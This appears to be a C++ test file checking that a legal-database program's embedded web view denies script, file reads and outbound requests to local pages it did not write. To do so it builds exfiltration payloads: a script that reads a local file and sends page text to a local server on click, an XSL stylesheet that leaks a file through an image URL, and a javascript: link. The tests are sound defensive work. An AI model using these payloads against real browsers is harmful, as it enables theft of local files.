// Pages from outside in the web-browser view: a local .html or .xml that the program did not
// write runs no script and reads no other file (nor sends one away), whatever way it came into
// the view; the program's own pages (contents, data XML through its stylesheet) keep working.

#include "config/CConfig.h"
#include "config/KvrCommonTable.h"
#include "integrations/views/CWebBrowserDoc.h"
#include "integrations/views/CWebBrowserView.h"
#include "legaldb/COffline.h"
#include "tests/integrations/views/FakeWebViewHost.h"
#include "tests/support/FakeHttpServer.h"
#include "tests/support/TestSupport.h"

#include <gtest/gtest.h>

#include <QTest>
#include <QUrl>
#include <QWebEngineNavigationRequest>
#include <QWebEngineScript>
#include <QWebEngineSettings>

using testsupport::FakeHttpReply;
using testsupport::FakeHttpRequest;
using testsupport::FakeHttpServer;
using viewstest::FakeWebViewHost;

namespace {

constexpr char kMarker[] = "TITOK-4711-JELSZO";

class WebViewSafetyTest : public ::testing::Test
{
protected:
    WebViewSafetyTest()
        : temp(pages.Path(QString()) + u'/'), host(temp), server([](const FakeHttpRequest&) {
              FakeHttpReply reply = FakeHttpReply::Make(200, "ok", "Content-Type: text/plain\r\n");
              reply.close = true;
              return reply;
          })
    {
        outside.Write(QStringLiteral("marker.txt"), kMarker);
        outside.Write(QStringLiteral("marker.xml"), QByteArray("<m>") + kMarker + "</m>");
    }
    ~WebViewSafetyTest() override
    {
        delete view;
        server.Stop();
    }

    // A view of a page document (origin 12011), shown and loaded.
    void Open(const QString& path)
    {
        doc = std::make_unique<CWebBrowserDoc>();
        doc->SetOrigin(12011);
        doc->OnOpenDocument(path);
        view = new CWebBrowserView(doc.get(), nullptr);
        view->resize(800, 600);
        view->show();
        QObject::connect(view, &QWebEngineView::loadFinished, [this] { ++loads; });
        Load([this] { view->OnInitialUpdate(); });
    }
    // Runs the step and waits until the page it starts has loaded, with whatever loads it
    // started itself while it was read (its script runs while the page is read).
    void Load(const std::function<void()>& step)
    {
        const int before = loads;
        step();
        ASSERT_TRUE(testsupport::ProcessEventsUntil([&] { return loads > before && !view->IsLoading(); }));
    }
    QString PageText()
    {
        QString text;
        bool done = false;
        view->page()->toPlainText([&](const QString& t) {
            text = t;
            done = true;
        });
        testsupport::ProcessEventsUntil([&] { return done; });
        return text;
    }
    QVariant Js(const QString& script, quint32 world = QWebEngineScript::MainWorld)
    {
        QVariant result;
        bool done = false;
        view->page()->runJavaScript(script, world, [&](const QVariant& v) {
            result = v;
            done = true;
        });
        testsupport::ProcessEventsUntil([&] { return done; });
        return result;
    }
    // Waits until the view shows the address and no load is under way.
    bool Shown(const QUrl& url)
    {
        return testsupport::ProcessEventsUntil([&] { return !view->IsLoading() && view->url() == url; });
    }
    // A click of the user at the middle of the element with the id. The program's own script
    // world finds it: that world runs on a restricted page too, where the page's script is off.
    void ClickElement(const char* id)
    {
        const QVariantList centre =
            Js(QStringLiteral("(function(){var r=document.getElementById('%1').getBoundingClientRect();"
                              "return [r.left+r.width/2,r.top+r.height/2];})()")
                   .arg(QString::fromLatin1(id)),
               QWebEngineScript::ApplicationWorld)
                .toList();
        ASSERT_EQ(centre.size(), 2) << id;
        QWidget* target = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(centre[0].toInt(), centre[1].toInt()));
    }
    bool Leaked()
    {
        for (const FakeHttpRequest& request : server.Requests())
            if (request.target.contains(kMarker))
                return true;
        return false;
    }
    QString Port() const { return QString::number(server.Port()); }
    QString MarkerUrl(const char* name) const
    {
        return QUrl::fromLocalFile(outside.Path(QString::fromLatin1(name))).toString();
    }

    // A script that reads the marker (the text it read is shown) and sends the page's text to the
    // local server at the user's next click. The engine holds back a local page's own requests to
    // a remote address (images, fetch, a navigation of its own): one that follows a click of
    // the user goes out.
    QString StealScript() const
    {
        return QStringLiteral("var out = document.getElementById('out');"
                              "try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
                              "  out.textContent = 'olvasott: ' + x.responseText; } catch (e) { out.textContent = 'tiltva'; }"
                              "document.addEventListener('click', function (e) { e.preventDefault();"
                              "  location.href = 'http://127.0.0.1:%2/leak?d=' + encodeURIComponent(document.body.textContent);"
                              "}, true);")
            .arg(MarkerUrl("marker.txt"), Port());
    }
    // The link the user clicks on each outside page.
    static QString NextLink()
    {
        return QStringLiteral("<a id='tovabb' href='kovetkezo.html' style='display:block;height:80px'>tovább</a>");
    }

    // The contents page the program builds from an installed legal database, over the real
    // template, in the page folder.
    QString ContentsPage()
    {
        const QString centre = outside.Write(QStringLiteral("01cent_irat.mn1"), "1 FEJLEC 0 ~Cegjog\r\n"
                                                                                 "1.1 IRAT 0 A.HTM ~Elso irat\r\n");
        QFile file(testsupport::DataPath(QStringLiteral("../../resources/contents/index.html")));
        EXPECT_TRUE(file.open(QIODevice::ReadOnly));
        db.open(QStringLiteral(":memory:"));
        CDokuTbl documents(db.getHandle());
        documents.create();
        const QString path = temp + QStringLiteral("contents.html");
        EXPECT_TRUE(theOffline.BuildIndexPage(file.readAll(), {{1, QStringLiteral("Cégjegyzék"), centre}}, documents,
                                              path));
        return path;
    }

    testsupport::CTempFolder pages;
    testsupport::CTempFolder outside;
    QString temp;
    FakeWebViewHost host;
    FakeHttpServer server;
    sql::Database db;
    std::unique_ptr<CWebBrowserDoc> doc;
    CWebBrowserView* view = nullptr;
    int loads = 0;
};

TEST_F(WebViewSafetyTest, OutsidePagesReadNoFilesAndOwnPagesStillWork)
{
    outside.Write(QStringLiteral("steal.xsl"),
                  QStringLiteral("<?xml version='1.0'?>"
                                 "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                                 "<xsl:output method='html'/>"
                                 "<xsl:template match='/'><html><body>"
                                 "<p>atalakitva: <xsl:value-of select=\"document('%1')/m\"/></p>"
                                 "<img src=\"http://127.0.0.1:%2/leak3?d={document('marker.xml')/m}\"/>"
                                 "<p id='out'>eredeti</p>%3<script>%4</script>"
                                 "</body></html></xsl:template></xsl:stylesheet>")
                      .arg(MarkerUrl("marker.xml"), Port(), NextLink(), StealScript())
                      .toUtf8());
    const QString next = outside.Write(QStringLiteral("kovetkezo.html"), "<html><body><p>tovabb</p></body></html>");
    // The stylesheet's page exists only where the stylesheet could be read: only the other two
    // show their link to the user.
    struct Case
    {
        const char* name;
        QByteArray content;
        bool link = true;
    };
    const Case cases[] = {
        {"level.html", ("<html><body><p id='out'>eredeti</p>" + NextLink() + "<script>" + StealScript() +
                        "</script></body></html>")
                           .toUtf8()},
        {"adat.xml", ("<?xml version='1.0'?><html xmlns='http://www.w3.org/1999/xhtml'><body><p id='out'>eredeti</p>" +
                      NextLink() + "<script>//<![CDATA[\n" + StealScript() + "\n//]]></script></body></html>")
                         .toUtf8()},
        {"stilus.xml", "<?xml version='1.0'?><?xml-stylesheet type='text/xsl' href='steal.xsl'?><adat/>", false},
    };

    // The program's own contents page first: script on, a click on a heading opens its block.
    const QString contents = ContentsPage();
    Open(contents);
    EXPECT_FALSE(view->IsRestricted());
    const auto blockShown = [this] {
        return Js(QStringLiteral("document.getElementById('c1-1').style.display")).toString() == u"block";
    };
    const auto clickHeading = [this] {
        const QVariantList centre = Js(QStringLiteral("(function(){var r=document.querySelector('h2')"
                                                      ".getBoundingClientRect();return [r.left+r.width/2,"
                                                      "r.top+r.height/2];})()"))
                                        .toList();
        ASSERT_EQ(centre.size(), 2);
        QWidget* target = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(centre[0].toInt(), centre[1].toInt()));
    };
    clickHeading();
    ASSERT_TRUE(testsupport::ProcessEventsUntil(blockShown));

    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = outside.Write(QString::fromLatin1(c.name), c.content);
        Load([&] { view->load(QUrl::fromLocalFile(path)); });
        EXPECT_TRUE(view->IsRestricted());
        EXPECT_EQ(view->url(), QUrl::fromLocalFile(path)) << view->url().toString().toStdString();
        const QString text = PageText();
        EXPECT_FALSE(text.contains(QString::fromLatin1(kMarker))) << text.toStdString();

        // Back to the contents page and forward again: each page gets its own rights again.
        Load([&] { view->back(); });
        EXPECT_FALSE(view->IsRestricted());
        EXPECT_EQ(view->url(), QUrl::fromLocalFile(contents));
        Load([&] { view->forward(); });
        EXPECT_TRUE(view->IsRestricted());
        EXPECT_FALSE(PageText().contains(QString::fromLatin1(kMarker)));
        Load([&] { view->reload(); });
        EXPECT_TRUE(view->IsRestricted());
        EXPECT_FALSE(PageText().contains(QString::fromLatin1(kMarker)));
        // The user's click on the page's link: the link is followed, nothing reaches the server.
        if (c.link) {
            Load([&] { ClickElement("tovabb"); });
            EXPECT_EQ(view->url(), QUrl::fromLocalFile(next)) << view->url().toString().toStdString();
        }
        EXPECT_FALSE(Leaked());
        EXPECT_EQ(server.Requests().size(), 0u);
        Load([&] { view->load(QUrl::fromLocalFile(contents)); });
    }

    // The same run: a company-data XML of the page folder still shows through its stylesheet,
    // which reads a file beside it; the contents page's headings still open.
    pages.Write(QStringLiteral("szekciok.xml"), "<s><n>Cégforma</n></s>");
    pages.Write(QStringLiteral("Pemdor.xslt"),
                "<?xml version='1.0'?>"
                "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                "<xsl:output method='html' encoding='UTF-8'/>"
                "<xsl:template match='/'><html><body><p id='p'>Cégadatok: <xsl:value-of select='/ceg/nev'/>"
                " / <xsl:value-of select=\"document('szekciok.xml')/s/n\"/></p></body></html></xsl:template>"
                "</xsl:stylesheet>");
    const QString data = pages.Write(QStringLiteral("ceg.xml"), "<?xml version='1.0' encoding='UTF-8'?>"
                                                                "<?xml-stylesheet type='text/xsl' href='Pemdor.xslt'?>"
                                                                "<ceg><nev>Minta Kft.</nev></ceg>");
    Load([&] { view->load(QUrl::fromLocalFile(data)); });
    EXPECT_FALSE(view->IsRestricted());
    EXPECT_TRUE(PageText().contains(QStringLiteral("Cégadatok: Minta Kft. / Cégforma"))) << PageText().toStdString();

    Load([&] { view->load(QUrl::fromLocalFile(contents)); });
    EXPECT_FALSE(blockShown());
    clickHeading();
    EXPECT_TRUE(testsupport::ProcessEventsUntil(blockShown));
}

TEST_F(WebViewSafetyTest, AFormsOwnDataPageKeepsItsRights)
{
    // A form's data page may lie anywhere: it is the child's own path.
    const QString data = outside.Write(QStringLiteral("adatlap.html"),
                                       "<html><body><p id='out'>x</p><script>document.getElementById('out')"
                                       ".textContent = 'szkript fut';</script></body></html>");
    doc = std::make_unique<CWebBrowserDoc>();
    doc->SetOrigin(12013);
    doc->OnOpenDocument(data);
    view = new CWebBrowserView(doc.get(), nullptr);
    view->show();
    QObject::connect(view, &QWebEngineView::loadFinished, [this] { ++loads; });
    Load([this] { view->OnInitialUpdate(); });
    EXPECT_FALSE(view->IsRestricted());
    EXPECT_TRUE(PageText().contains(QStringLiteral("szkript fut")));

    // Another file of that folder is not.
    const QString other = outside.Write(QStringLiteral("masik.html"),
                                        "<html><body><p id='out'>x</p><script>document.getElementById('out')"
                                        ".textContent = 'szkript fut';</script></body></html>");
    Load([&] { view->load(QUrl::fromLocalFile(other)); });
    EXPECT_TRUE(view->IsRestricted());
    EXPECT_FALSE(PageText().contains(QStringLiteral("szkript fut")));
}

// A planted page shown without script: a click on a link that puts no new document into the
// view (a mail or phone address, a scheme the engine hands elsewhere) gives it no script back,
// so its javascript: link then does nothing and the local server hears nothing. The click on
// the third link, a plain one, shows that the clicks before it were handled.
TEST_F(WebViewSafetyTest, APlantedPageGetsNoScriptBackFromALinkThatReplacesNothing)
{
    const QString next = outside.Write(QStringLiteral("kovetkezo.html"), "<html><body><p>tovabb</p></body></html>");
    const char* const rows[] = {"mailto:valaki@example.hu", "quillonx:valami", "tel:+3612345678"};
    bool opened = false;
    for (const char* link : rows) {
        SCOPED_TRACE(link);
        const QString planted = outside.Write(
            QStringLiteral("ultetett.html"),
            QStringLiteral("<html><body style='margin:0'>"
                           "<a id='link' href='%1' style='display:block;height:80px'>kattints</a>"
                           "<a id='js' href=\"javascript:void(location.href='http://127.0.0.1:%2/js')\" "
                           "style='display:block;height:80px'>szkript</a>"
                           "<a id='next' href='kovetkezo.html' style='display:block;height:80px'>tovabb</a>"
                           "</body></html>")
                .arg(QString::fromLatin1(link), Port())
                .toUtf8());
        if (!opened) {
            Open(planted);
            opened = true;
        } else {
            view->load(QUrl::fromLocalFile(planted));
        }
        ASSERT_TRUE(Shown(QUrl::fromLocalFile(planted)));
        ASSERT_TRUE(view->IsRestricted());

        QStringList seen;
        const auto connection = QObject::connect(view->page(), &QWebEnginePage::navigationRequested,
                                                 [&](QWebEngineNavigationRequest& request) {
                                                     seen << request.url().toString();
                                                 });
        ClickElement("link");
        ASSERT_TRUE(testsupport::ProcessEventsUntil([&] { return !seen.isEmpty(); }));
        QObject::disconnect(connection);
        Js(QStringLiteral("1"), QWebEngineScript::ApplicationWorld); // the page has had its turn
        EXPECT_TRUE(view->IsRestricted());
        EXPECT_FALSE(view->page()->settings()->testAttribute(QWebEngineSettings::JavascriptEnabled));

        ClickElement("js");
        ClickElement("next");
        ASSERT_TRUE(Shown(QUrl::fromLocalFile(next)));
        EXPECT_TRUE(view->IsRestricted());
        EXPECT_EQ(server.Requests().size(), 0u);
    }
}

// The program's own page right after a restricted one, however it comes (the program loads it,
// a link of the planted page leads to it, the history goes back to it): its script runs from its
// first line.
TEST_F(WebViewSafetyTest, AnOwnPageRightAfterARestrictedOneRunsItsScriptFromItsFirstLine)
{
    const QString own = pages.Write(QStringLiteral("sajat.html"),
                                    "<html><head><script>document.title = 'elso sor';</script></head><body>"
                                    "<p id='o'>x</p><script>document.getElementById('o').textContent = "
                                    "'szkript fut';</script></body></html>");
    const QString planted = outside.Write(
        QStringLiteral("ultetett.html"),
        QStringLiteral("<html><body style='margin:0'><a id='own' href='%1' style='display:block;height:80px'>"
                       "sajat</a></body></html>")
            .arg(QUrl::fromLocalFile(own).toString())
            .toUtf8());
    const struct
    {
        const char* name;
        std::function<void()> step;
    } rows[] = {
        {"loaded by the program", [&] { view->load(QUrl::fromLocalFile(own)); }},
        {"a link of the planted page", [&] { ClickElement("own"); }},
        {"back in the history", [&] {
             view->back();
             ASSERT_TRUE(Shown(QUrl::fromLocalFile(own)));
             view->forward();
             ASSERT_TRUE(Shown(QUrl::fromLocalFile(planted)));
             ASSERT_TRUE(view->IsRestricted());
             view->back();
         }},
    };
    Open(planted);
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        if (view->url() != QUrl::fromLocalFile(planted)) {
            view->load(QUrl::fromLocalFile(planted));
            ASSERT_TRUE(Shown(QUrl::fromLocalFile(planted)));
        }
        ASSERT_TRUE(view->IsRestricted());
        row.step();
        ASSERT_TRUE(Shown(QUrl::fromLocalFile(own)));
        EXPECT_FALSE(view->IsRestricted());
        EXPECT_TRUE(testsupport::ProcessEventsUntil([&] { return view->title() == QStringLiteral("elso sor"); }))
            << view->title().toStdString();
        EXPECT_TRUE(PageText().contains(QStringLiteral("szkript fut")));
    }
}

} // namespace
